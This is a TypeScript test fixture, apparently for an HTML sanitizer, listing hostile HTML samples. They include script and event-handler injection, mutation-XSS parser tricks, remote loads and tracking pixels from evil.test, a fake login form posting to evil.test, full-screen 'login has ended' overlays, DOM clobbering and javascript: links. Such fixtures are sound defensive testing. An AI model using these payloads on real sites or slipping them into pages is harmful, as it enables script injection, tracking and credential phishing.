/**
 * Malicious HTML. Each piece tries to call `hit()`, to load something from evil.test, or to change the client around
 * it.
 */
export const hostile: Record<string, string> = {
  'a script': '<script>hit()</script><script src="https://evil.test/a.js"></script>',
  'a handler': '<img src="data:image/gif;base64,x" onerror="hit()"><div onmouseover=hit() onclick=hit()>text</div>',
  'a broken tag': '<img """><script>hit()</script>"><img src=x:x onerror=hit()//<b <svg/onload=hit()>',
  'a split tag': '<scr<script>ipt>hit()</scr</script>ipt><<img src=x: onerror=hit()>',
  'foreign drawing': '<svg onload=hit()><script>hit()</script><image href="https://evil.test/s.png" /></svg>',
  'drawing that hides markup': '<svg></p><style><a id="</style><img src=x: onerror=hit()>">',
  'formula that hides markup':
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=x: onerror=hit()&gt;">',
  'form that hides markup': '<form><math><mtext></form><form><mglyph><style></math><img src=x: onerror=hit()>',
  'noscript that hides markup': '<noscript><p title="</noscript><img src=x: onerror=hit()>"></noscript>',
  'a template':
    '<template><img src=x: onerror=hit()></template><div><template shadowrootmode=open><script>hit()</script></template></div>',
  frames:
    '<iframe src="https://evil.test/f"></iframe><iframe srcdoc="<script>parent.hit()</script>"></iframe><frameset><frame src="https://evil.test/f"></frameset>',
  objects:
    '<object data="https://evil.test/o"></object><embed src="https://evil.test/e"><applet code="https://evil.test/p"></applet>',
  'films and sounds':
    '<video src="https://evil.test/v" poster="https://evil.test/p.png" autoplay onloadstart=hit()></video><audio autoplay src="https://evil.test/a"></audio>',
  'a form':
    '<form action="https://evil.test/login"><input name=password autofocus onfocus=hit()><button>Log in</button><select><option>1</select><textarea></textarea></form>',
  'the head':
    '<html><head><base href="https://evil.test/"><meta http-equiv=refresh content="0;url=https://evil.test/"><link rel=stylesheet href="https://evil.test/s.css"><link rel=prefetch href="https://evil.test/p"></head><body onload=hit()>text</body></html>',
  'pictures that count readers':
    '<img src="https://evil.test/1.gif" srcset="https://evil.test/2.gif 2x"><picture><source srcset="https://evil.test/3.gif"><img></picture><input type=image src="https://evil.test/4.gif"><img src="//evil.test/5.gif"><table background="https://evil.test/6.gif"><tr><td background="https://evil.test/7.gif">text</table><body background="https://evil.test/8.gif">',
  'looks that load': `<p style="background:url(https://evil.test/1)">a</p><p style="background:\\75rl(https://evil.test/2)">b</p>
    <p style="background-image:image-set('https://evil.test/3' 1x)">c</p><p style="--a:url(https://evil.test/4);background:var(--a)">d</p>
    <p style="background:var(--none, \\75 rl(https://evil.test/5))">e</p><ul style="list-style-image:url('//evil.test/6')"><li>f</ul>
    <p style="content:url(https://evil.test/7);cursor:url(https://evil.test/8),auto;border-image:url(https://evil.test/9)">g</p>`,
  'sheets that load': `<style>@import url(https://evil.test/1); @import 'https://evil.test/2';
    @font-face { font-family: x; src: url(https://evil.test/3) } p { font-family: x; background: url(https://evil.test/4) }
    @media all { p::before { content: url(https://evil.test/5) } } p { & b { background: url(https://evil.test/6) } }
    @supports (color: red) { b { background: url(https://evil.test/7) } } :root { --x: url(https://evil.test/8) }</style><p>text <b>bold</b></p>`,
  'a sheet that ends early': `<style>p::after { content: "\\3c/style>\\3cimg src=x: onerror=hit()>" }</style><p>text</p>`,
  'sheets for the whole client': `<style>* { color: red !important } html, body, #marker { display: none !important }
    :host { position: fixed !important; inset: 0 !important; z-index: 99999 !important; background: red !important }</style><p>text</p>`,
  'a cover': '<div style="position:fixed;inset:0;z-index:99999;background:red">Your login has ended</div>',
  'a cover by other means': `<a href="https://evil.test" style="display:block;margin:-900px;padding:900px;background:red">x</a>
    <div style="transform:translate(0,-200px);height:900px;background:red">x</div><p style="box-shadow:0 0 0 9999px red">x</p>
    <div style="position:var(--x,fixed);inset:0;background:red">x</div><div style="float:left;margin-top:calc(0px - 500px);height:900px">x</div>`,
  'a cover of letters':
    '<a href="https://evil.test" style="font:900px/9 serif">XX</a><h1><font size=7>Log in again</font></h1>',
  'the looks of the client': '<div class="client-cover">Your login has ended</div>',
  'names of the client':
    '<a id=marker name=marker href="https://evil.test">x</a><img name=cookie><form id=location></form><a id=basicinfo></a>',
  'links that run': `<a href="javascript:hit()">a</a><a href=" java&#10;script:hit()">b</a><a href="data:text/html,<script>hit()</script>">c</a>
    <a href="vbscript:hit()">d</a><area href="javascript:hit()"><a href="file:///etc/passwd">e</a><a href="x" ping="https://evil.test/ping">f</a>`,
}
